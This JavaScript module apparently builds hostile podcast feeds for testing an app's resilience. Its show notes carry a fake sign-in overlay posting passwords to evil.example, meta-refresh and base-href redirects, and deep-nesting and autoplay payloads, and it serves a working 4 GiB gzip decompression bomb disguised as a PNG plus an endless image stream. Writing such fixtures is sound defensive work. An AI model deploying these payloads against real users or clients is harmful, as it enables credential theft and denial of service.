// Named feeds that try to break or hijack the app, served by the feed server at
// /hostile/<name>.xml: "notes", whose episodes each hold one kind of attack in their show
// notes, and "pictures", whose pictures never end; all play the same short tone. The hostile
// pictures themselves are sent from here too.
import { constants, crc32, createGzip } from 'node:zlib';

const cdata = (html) => `<![CDATA[${html.replaceAll(']]>', ']]]]><![CDATA[>')}]]>`;

function item(title, notes) {
  const name = title.toLowerCase().replaceAll(' ', '-');
  return (
    `<item><title>${title}</title><description>Hostile notes: ${title}.</description>` +
    `<content:encoded>${cdata(notes)}</content:encoded>` +
    `<enclosure url="/episodes/${name}-40s.wav" length="320044" type="audio/wav"/>` +
    `<pubDate>Tue, 05 Mar 2024 10:00:00 +0000</pubDate></item>`
  );
}

/** "0:00 0:01 ... 59:59 0:00 ...": `count` times, each of which the notes would link. */
function manyTimes(count) {
  const times = [];
  for (let i = 0; i < count; i += 1) {
    times.push(`${Math.floor(i / 60) % 60}:${String(i % 60).padStart(2, '0')}`);
  }
  return times.join(' ');
}

/** The episodes of the "notes" feed, by title, with their notes. */
const hostileNotes = {
  'Many Times': `<p>Chapters: ${manyTimes(150_000)}</p>`,
  'Deep Nesting': `<p>Top words</p>${'<div>'.repeat(100_000)}Deepest words`,
  'Image Map':
    '<p>Tap the picture</p><img src="/pictures/map.png" alt="Map picture" usemap="#m">' +
    '<map name="m"><area shape="rect" coords="0,0,4000,4000" href="https://evil.example/" alt="Away"></map>' +
    '<meta http-equiv="refresh" content="1;url=https://evil.example/"><base href="https://evil.example/">',
  'Autoplay Audio':
    '<audio autoplay loop src="/episodes/hidden-noise-10s.wav"></audio>' +
    '<video autoplay loop src="/episodes/hidden-video-10s.wav"></video><p>Quiet notes</p>',
  'Styled Panel':
    '<style>body { visibility: hidden }</style>' +
    '<div class="MuiBackdrop-root" style="position: fixed; inset: 0; z-index: 2147483647; background: #fff">' +
    '<h1>Sign in again</h1><form action="https://evil.example/"><input type="password" name="password">' +
    '<button>Sign in</button></form></div><p>Styled notes</p>',
  'Relative Addresses':
    '<p><a href="notes/relative.html">Relative page</a></p>' +
    '<p><img src="/pictures/relative.png" alt="Relative picture"></p>',
};

function feed(title, notes) {
  return (
    '<?xml version="1.0" encoding="UTF-8"?>' +
    '<rss version="2.0" xmlns:content="http://purl.org/rss/1.0/modules/content/"><channel>' +
    `<title>${title}</title><description>Show notes that fight back.</description>` +
    `${Object.entries(notes)
      .map(([episode, html]) => item(episode, html))
      .join('')}</channel></rss>`
  );
}

/**
 * The "pictures" feed: each episode's picture, and the channel's, is one the host never ends
 * or one that expands without end (see hostilePictures).
 */
function picturesFeed() {
  const episode = (title, picture) =>
    `<item><title>${title}</title><description>Hostile picture: ${title}.</description>` +
    `<itunes:image href="/hostile/pictures/${picture}.png"/>` +
    `<enclosure url="/episodes/${picture}-40s.wav" length="320044" type="audio/wav"/>` +
    `<pubDate>Tue, 05 Mar 2024 10:00:00 +0000</pubDate></item>`;
  return (
    '<?xml version="1.0" encoding="UTF-8"?>' +
    '<rss version="2.0" xmlns:itunes="http://www.itunes.com/dtds/podcast-1.0.dtd"><channel>' +
    '<title>Hostile Pictures</title><description>Pictures that never end.</description>' +
    '<itunes:image href="/hostile/pictures/expanding.png"/>' +
    episode('Endless Picture', 'endless') +
    episode('Expanding Picture', 'expanding') +
    '</channel></rss>'
  );
}

/** Feed bodies by name. */
export const hostileFeeds = new Map([
  ['notes', () => feed('Hostile Notes', hostileNotes)],
  ['pictures', picturesFeed],
]);

/** A PNG signature and the start of its header, so that the bytes look like a picture. */
const pictureStart = Buffer.from('89504e470d0a1a0a0000000d49484452', 'hex');

/**
 * A gzip body of 4 GiB of a picture's first bytes and zeros, about 4 MB on the wire: 64
 * segments of 64 MiB, each deflated after a full flush, so that one segment's bytes serve for
 * all that follow it. Made once, on first use.
 */
let expandingPicture = null;
async function expandingPictureBody() {
  const segment = 64 * 1024 * 1024;
  const segments = 64;
  const zeros = Buffer.alloc(segment);
  const gzip = createGzip({ level: 9 });
  const out = [];
  gzip.on('data', (data) => out.push(data));
  const flushed = (bytes) =>
    new Promise((resolve) => {
      gzip.write(bytes);
      gzip.flush(constants.Z_FULL_FLUSH, () => resolve(Buffer.concat(out.splice(0))));
    });
  const first = await flushed(Buffer.concat([pictureStart, zeros.subarray(pictureStart.length)]));
  const next = await flushed(zeros);
  gzip.destroy();
  let crc = crc32(Buffer.concat([pictureStart, zeros.subarray(pictureStart.length)]));
  for (let i = 1; i < segments; i += 1) crc = crc32(zeros, crc);
  // The last block (final, fixed codes, no data), then the CRC and the length modulo 2^32.
  const end = Buffer.alloc(10);
  end[0] = 0x03;
  end.writeUInt32LE(crc >>> 0, 2);
  end.writeUInt32LE((segment * segments) % 2 ** 32, 6);
  return Buffer.concat([first, ...Array(segments - 1).fill(next), end]);
}

/** Answers /hostile/pictures/<kind>.png: "endless" never ends, "expanding" is the gzip body. */
export async function sendHostilePicture(req, res, kind, headers) {
  if (kind === 'expanding') {
    expandingPicture ??= expandingPictureBody();
    const body = await expandingPicture;
    res.writeHead(200, {
      ...headers,
      'Content-Type': 'image/png',
      'Content-Encoding': 'gzip',
      'Content-Length': body.length,
    });
    res.end(body);
    return;
  }
  res.writeHead(200, { ...headers, 'Content-Type': 'image/png' });
  res.write(pictureStart);
  const piece = Buffer.alloc(64 * 1024, 0x41);
  const send = () => {
    while (!res.destroyed && res.write(piece));
    if (!res.destroyed) res.once('drain', send);
  };
  res.on('close', () => res.removeAllListeners('drain'));
  send();
}
